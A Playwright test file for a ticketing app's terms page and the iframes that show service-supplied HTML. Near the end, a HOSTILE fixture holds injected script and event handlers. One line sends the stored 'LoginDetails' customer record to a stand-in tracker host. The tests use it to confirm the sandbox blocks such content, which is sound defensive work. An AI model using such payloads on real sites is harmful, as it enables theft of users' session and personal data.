import assert from 'node:assert/strict';
import { afterEach, describe, it } from 'node:test';

import type { Page } from 'playwright-core';

import { openApp, screenshot, waitForScreen, type AppSession, type OpenOptions } from './harness';
import { bannerShows, screenOf, waitForLoad } from './passengerSteps';

/* The terms page, opened from Home's side menu (the passenger screen's link opens the same route). */

async function openTerms(page: Page) {
  await waitForScreen(page, 'Home', 20000);
  await page.waitForTimeout(300);
  await page.getByTestId('menu-button').click();
  await page.getByTestId('side-menu-panel').waitFor({ state: 'visible' });
  await page.waitForTimeout(1100);
  await page
    .getByTestId('side-menu-list')
    .getByRole('button', { name: 'Terms & Conditions' })
    .click();
  await waitForScreen(page, 'TermsAndConditions');
  await waitForLoad(page);
  await page.waitForTimeout(600);
}

const boxHeight = (page: Page) =>
  page.evaluate(() => {
    const box = document.querySelector('[data-testid="terms-box"]') as HTMLElement | null;
    return box ? box.getBoundingClientRect().height : null;
  });

const quiet = (extra?: OpenOptions['before']): OpenOptions => ({
  before: async (control) => {
    await control.scenario('ApplicationSplashScreenList', 'noBanners');
    await extra?.(control);
  },
});

describe('terms and conditions page', () => {
  let session: AppSession | undefined;
  afterEach(async () => {
    await session?.close();
    session = undefined;
  });

  it('shows the service text behind the fixed head, as tall as the page + 250, unselectable', async () => {
    session = await openApp(quiet());
    const { page } = session;
    await openTerms(page);
    const frame = page.frameLocator('[data-testid="screen-TermsAndConditions"] iframe').first();
    await frame.getByText('Cancellation and refunds').waitFor();
    await page.waitForFunction(() => {
      const box = document.querySelector('[data-testid="terms-box"]') as HTMLElement | null;
      return !!box && box.getBoundingClientRect().height > 250;
    });
    const bodyHeight = await frame
      .locator('body')
      .evaluate((body) => (body as HTMLElement).offsetHeight);
    assert.equal(await boxHeight(page), bodyHeight + 250);
    assert.equal(
      await frame.locator('body').evaluate((b) => getComputedStyle(b).userSelect),
      'none',
    );
    const head = await frame.locator('head').evaluate((h) => h.innerHTML);
    assert.match(head, /width=320,initial-scale=1, maximum-scale=1/);
    assert.match(head, /td \{ font-size: 15px; \}/);
    await screenshot(page, 'terms-from-menu');

    const [request] = await session.control.requests('GetTermsAndConditions');
    assert.deepEqual(Object.keys(request.body), ['common']);
    assert.equal(request.body.common.UserId, '0');
    assert.equal(request.body.common.RequestType, 2);

    // A link of the terms opens outside the app; the terms stay where they are.
    await session.context.route('https://korvelvivuder.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>operator site</p>' }),
    );
    const opened = session.context.waitForEvent('page', { timeout: 5000 });
    await frame.getByRole('link', { name: 'korvelvivuder.example/terms' }).click();
    const outside = await opened;
    await outside.waitForLoadState();
    assert.match(outside.url(), /^https:\/\/korvelvivuder\.example\/terms/);
    await outside.close();
    await frame.getByText('Cancellation and refunds').waitFor();

    await screenOf(page, 'TermsAndConditions').getByRole('button', { name: 'Back' }).click();
    await waitForScreen(page, 'Home');
    assert.deepEqual(session.errors, []);
  });

  it('a long text makes the area scroll; every opening asks again', async () => {
    session = await openApp(quiet((control) => control.scenario('GetTermsAndConditions', 'tall')));
    const { page } = session;
    await openTerms(page);
    await page.waitForFunction(() => {
      const box = document.querySelector('[data-testid="terms-box"]') as HTMLElement | null;
      return !!box && box.getBoundingClientRect().height > 2000;
    });
    await screenOf(page, 'TermsAndConditions').getByRole('button', { name: 'Back' }).click();
    await waitForScreen(page, 'Home');
    await page.waitForTimeout(600);
    await openTerms(page);
    assert.equal((await session.control.requests('GetTermsAndConditions')).length, 2);
  });

  it('a failed request shows "Something went wrong"; an empty text says there is none', async () => {
    session = await openApp(
      quiet((control) => control.fault('GetTermsAndConditions', 'status500')),
    );
    const { page } = session;
    await openTerms(page);
    assert.ok(await bannerShows(page, 'Something went wrong'));
    assert.equal(await boxHeight(page), null);
    // Under the header, after the banner: why the page is empty.
    // The flash banner is an alert too: the note is the one that names the page.
    const note = screenOf(page, 'TermsAndConditions')
      .getByRole('alert')
      .filter({ hasText: 'Terms & Conditions' });
    assert.equal(await note.innerText(), 'Terms & Conditions could not be loaded');
    await session.close();

    session = await openApp(
      quiet((control) => control.scenario('GetTermsAndConditions', 'emptyText')),
    );
    await openTerms(session.page);
    await session.page.waitForTimeout(500);
    assert.equal(await boxHeight(session.page), null);
    assert.equal(await session.page.getByTestId('flash-message').count(), 0);
    assert.equal(
      await screenOf(session.page, 'TermsAndConditions').getByRole('alert').innerText(),
      'No content available.',
    );
  });
});

/*
 * The service's HTML is shown as a closed local document wherever the app shows it: a script, an
 * inline handler or a picture in the text can neither reach the app's page (its window, its
 * storage with the customer record) nor fetch anything.
 */
const HOSTILE = [
  '<p>Hostile text</p>',
  '<script>parent.__reached = "script"; top.document.title = "reached";',
  'localStorage.setItem("reached", "script");',
  'new Image().src = "https://tracker.example/s?" + encodeURIComponent(parent.localStorage.getItem("LoginDetails"));</script>',
  "<img src=\"missing.png\" onerror=\"parent.__reached = 'img'; parent.localStorage.setItem('reached', 'img')\">",
  '<img src="https://tracker.example/pixel.png" alt="">',
  '<img src="/probe.png" alt="">',
  '<link rel="stylesheet" href="https://tracker.example/style.css">',
  '<iframe src="https://tracker.example/frame"></iframe>',
  '<meta content="0;url=https://tracker.example/moved>" http-equiv="refresh">',
].join('');

type Opener = (page: Page) => Promise<void>;

const places: {
  name: string;
  method: string;
  data: unknown;
  open: Opener;
  frame: string;
  title: string;
}[] = [
  {
    name: 'the terms page',
    method: 'GetTermsAndConditions',
    data: { GetTermsAndConditions: [{ TermsAndConditions: HOSTILE }] },
    open: openTerms,
    frame: '[data-testid="screen-TermsAndConditions"] iframe',
    title: 'Terms & Conditions',
  },
  {
    name: 'about us',
    method: 'CompanyAboutus',
    data: HOSTILE,
    open: async (page) => {
      await waitForScreen(page, 'Home', 20000);
      await page.waitForTimeout(300);
      await page.getByTestId('menu-button').click();
      await page.getByTestId('side-menu-panel').waitFor({ state: 'visible' });
      await page.waitForTimeout(1100);
      await page.getByTestId('side-menu-list').getByRole('button', { name: 'About Us' }).click();
      await waitForScreen(page, 'AboutUs');
      await waitForLoad(page);
    },
    frame: '[data-testid="about-us-page"] iframe',
    title: 'About Us',
  },
  {
    name: "the cancellation look-up's policy",
    method: 'GetCancellationPolicy',
    data: { GetCancellationPolicy: [{ CancellationPolicy: HOSTILE }] },
    open: async (page) => {
      await openLookup(page);
      await page.getByRole('button', { name: 'View Cancellation Policy' }).click();
    },
    frame: '[data-testid="cancellation-policy-page"] iframe',
    title: 'Cancellation Policy',
  },
  {
    name: "the cancellation look-up's terms",
    method: 'GetTermsAndConditions',
    data: { GetTermsAndConditions: [{ TermsAndConditions: HOSTILE }] },
    open: async (page) => {
      await openLookup(page);
      await screenOf(page, 'TabCancellation')
        .getByRole('link', { name: 'Terms & Conditions' })
        .click();
    },
    frame: '[data-testid="terms-modal"] iframe',
    title: 'Terms And Conditions',
  },
  {
    name: 'the reschedule policy',
    method: 'GetMofifyTicketPolicy',
    data: [{ TermsandCondition: HOSTILE }],
    open: async (page) => {
      await waitForScreen(page, 'Home', 20000);
      await page.waitForTimeout(300);
      await page.getByTestId('menu-button').click();
      await page.getByTestId('side-menu-panel').waitFor({ state: 'visible' });
      await page.waitForTimeout(1100);
      await page
        .getByTestId('side-menu-list')
        .getByRole('button', { name: 'Reschedule', exact: true })
        .click();
      await waitForScreen(page, 'Reschedule');
      await page.waitForTimeout(1200);
      await page.getByRole('button', { name: 'View Reschedule Policy' }).click();
    },
    frame: '[data-testid="reschedule-policy-page"] iframe',
    title: 'Reschedule Policy',
  },
];

async function openLookup(page: Page) {
  await waitForScreen(page, 'Home', 20000);
  await page.getByTestId('home-tab-bar').getByRole('button', { name: 'Cancellation' }).click();
  await waitForScreen(page, 'TabCancellation');
  await waitForLoad(page);
  await page.waitForTimeout(600);
}

describe("the service's HTML stays closed", () => {
  let session: AppSession | undefined;
  afterEach(async () => {
    await session?.close();
    session = undefined;
  });

  for (const place of places) {
    it(`${place.name}: its scripts, handlers and pictures reach neither the app nor the network`, async () => {
      session = await openApp({ ...quiet(), noNavigate: true });
      const { page, context } = session;
      const record = JSON.stringify({
        CustID: '15',
        CustName: 'Asha Rao',
        CustMobile: '9800000001',
        CustEmail: 'asha@mail.in',
      });
      await context.addInitScript((customer) => {
        if (window.top === window && !localStorage.getItem('LoginDetails')) {
          localStorage.setItem('LoginDetails', customer);
        }
      }, record);
      // Only what is sent counts: the browser notes loads its policy then stops unsent.
      const fetched: string[] = [];
      await context.route(/tracker\.example|probe\.png|missing\.png/, (route) => {
        fetched.push(route.request().url());
        return route.fulfill({ status: 404, body: '' });
      });
      await context.route(`**/${place.method}`, (route) =>
        route.fulfill({
          contentType: 'application/json',
          body: JSON.stringify({ status: 1, message: '', data: place.data }),
        }),
      );
      await page.goto(session.url);
      await place.open(page);

      const frame = page.frameLocator(place.frame).first();
      await frame.getByText('Hostile text').waitFor({ state: 'attached' });
      await page.waitForTimeout(1000);
      const seen = await page.evaluate(() => ({
        reached: (window as unknown as { __reached?: string }).__reached ?? null,
        stored: localStorage.getItem('reached'),
        title: document.title,
        customer: localStorage.getItem('LoginDetails'),
      }));
      assert.deepEqual(
        { reached: seen.reached, stored: seen.stored, titleReached: seen.title === 'reached' },
        { reached: null, stored: null, titleReached: false },
      );
      assert.equal(seen.customer, record);
      assert.deepEqual(fetched, []);
      // The frame is of no origin: the app cannot be reached from it, nor it from the app.
      const sameOrigin = await page
        .locator(place.frame)
        .first()
        .evaluate((f) => {
          try {
            return (f as HTMLIFrameElement).contentDocument !== null;
          } catch {
            return false;
          }
        });
      assert.equal(sameOrigin, false);
      assert.equal(await page.locator(place.frame).first().getAttribute('title'), place.title);
      // Nothing moved the page away.
      await frame.getByText('Hostile text').waitFor({ state: 'attached' });
      assert.equal(
        session.errors.filter((e) => !/Content Security Policy|Failed to load/.test(e)).length,
        0,
        session.errors.join('\n'),
      );
    });
  }
});
